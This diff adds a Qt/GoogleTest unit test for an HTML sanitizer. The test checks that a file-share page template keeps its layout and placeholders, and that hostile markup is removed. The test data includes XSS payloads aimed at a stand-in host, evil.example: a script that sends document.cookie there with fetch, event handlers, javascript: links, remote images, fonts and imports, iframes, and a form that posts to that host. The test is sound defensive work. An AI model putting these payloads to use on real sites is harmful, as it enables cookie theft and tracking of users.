@@ -162,3 +162,84 @@ TEST(HtmlSanitizer, EscapesInTheGivenOrder) {
               QStringLiteral("Q&amp;A &lt;draft&gt; &quot;it&#39;s&quot;"));
     EXPECT_EQ(HtmlSanitizer::escape(QStringLiteral("&lt;")), QStringLiteral("&amp;lt;"));
 }
+
+// A whole design from elsewhere (the sync folder): its frame, styles and placeholders stay;
+// nothing in it runs or loads from another place.
+TEST(HtmlSanitizer, ADocumentKeepsItsDesignAndLosesWhatRunsOrLoads) {
+    const QString shipped = QString::fromUtf8(R"(<!DOCTYPE html>
+<html lang="en">
+<head>
+<meta charset="utf-8">
+<meta name="viewport" content="width=device-width, initial-scale=1">
+<title>__FILENAME__</title>
+<link rel="canonical" href="__LANDINGPAGEURL__">
+<style>
+body { margin: 0; background: #fbf8f1 url(bg.png); }
+.meta span + span::before { content: " \00b7  "; }
+</style>
+</head>
+<body class="page">
+<main>
+<h1>__FILENAME__</h1>
+<p class="meta"><span>__FILESIZE__</span><span>__FILETYPE__</span></p>
+<div class="preview">__PREVIEW__</div>
+<p><a id="download-button" href="__PREVIEWURL__" download="__FILENAME__">Download file</a></p>
+<footer data-unix="__UNIXSHAREDATE__"><a href="__LANDINGPAGEURL__">Link to this page</a></footer>
+</main>
+</body>
+</html>
+)");
+    const QString kept = HtmlSanitizer::sanitizeDocument(shipped);
+    for (const char* part :
+         {"<!DOCTYPE html>", "<html lang=\"en\">", "<head>", "<meta charset=\"utf-8\">",
+          "<meta name=\"viewport\" content=\"width=device-width, initial-scale=1\">",
+          "<title>__FILENAME__</title>", "<link rel=\"canonical\" href=\"__LANDINGPAGEURL__\">",
+          "background: #fbf8f1 url(bg.png);", "content: \" \\00b7  \";", "<body class=\"page\">",
+          "<h1>__FILENAME__</h1>", "<div class=\"preview\">__PREVIEW__</div>",
+          "<a id=\"download-button\" href=\"__PREVIEWURL__\" download=\"__FILENAME__\">",
+          "<footer data-unix=\"__UNIXSHAREDATE__\">", "</body>", "</html>"})
+        EXPECT_TRUE(kept.contains(QString::fromUtf8(part))) << part << "\n" << kept.toStdString();
+    EXPECT_EQ(HtmlSanitizer::sanitizeDocument(kept), kept) << "a clean design stays as it is";
+
+    struct Case {
+        const char* what;
+        const char* markup;
+        const char* gone; // never in the output
+    };
+    const Case hostile[] = {
+        {"a script", "<script>fetch('https://evil.example/'+document.cookie)</script>", "evil"},
+        {"a handler", "<body onload=\"steal()\"><p>x</p></body>", "steal"},
+        {"a javascript: link", "<a href=\"javascript:steal()\">x</a>", "steal"},
+        {"a refresh", "<meta http-equiv=\"refresh\" content=\"0;url=https://evil.example/\">",
+         "evil"},
+        {"a style sheet link", "<link rel=\"stylesheet\" href=\"https://evil.example/s.css\">",
+         "evil"},
+        {"an icon link", "<link rel=\"icon\" href=\"https://evil.example/i.png\">", "evil"},
+        {"a remote image", "<img src=\"https://evil.example/pixel.gif\">", "evil"},
+        {"a network-path image", "<img src=\"//evil.example/pixel.gif\">", "evil"},
+        {"a remote background", "<td background=\"http://evil.example/b.png\">x</td>", "evil"},
+        {"a remote style", "<p style=\"background:url(https://evil.example/p)\">x</p>", "evil"},
+        {"a remote font",
+         "<style>@font-face { font-family: x; src: url(//evil.example/f.woff); }</style>", "evil"},
+        {"an import", "<style>@import 'https://evil.example/s.css';</style>", "evil"},
+        {"a frame", "<iframe src=\"https://evil.example/\"></iframe>", "evil"},
+        {"an object", "<object data=\"https://evil.example/x.swf\"></object>", "evil"},
+        {"a form", "<form action=\"https://evil.example/\"><input name=p></form>", "evil"},
+        {"a base", "<base href=\"https://evil.example/\">", "evil"},
+        {"svg", "<svg><script>steal()</script></svg>", "steal"},
+    };
+    for (const Case& c : hostile) {
+        const QString in = QStringLiteral("<html><head><title>t</title></head><body>%1"
+                                          "<p>__FILENAME__</p></body></html>")
+                               .arg(QString::fromUtf8(c.markup));
+        const QString out = HtmlSanitizer::sanitizeDocument(in);
+        EXPECT_FALSE(out.contains(QLatin1String(c.gone))) << c.what << ": " << out.toStdString();
+        EXPECT_FALSE(out.contains(QLatin1String("<script"), Qt::CaseInsensitive)) << c.what;
+        EXPECT_FALSE(kHandler.match(out).hasMatch()) << c.what;
+        EXPECT_TRUE(out.contains(QLatin1String("<p>__FILENAME__</p>"))) << c.what;
+    }
+    // A data image stays (it loads from nowhere).
+    EXPECT_TRUE(HtmlSanitizer::sanitizeDocument(
+                    QStringLiteral("<img src=\"data:image/png;base64,iVBORw0KGgo=\">"))
+                    .contains(QLatin1String("data:image/png;base64,iVBORw0KGgo=")));
+}
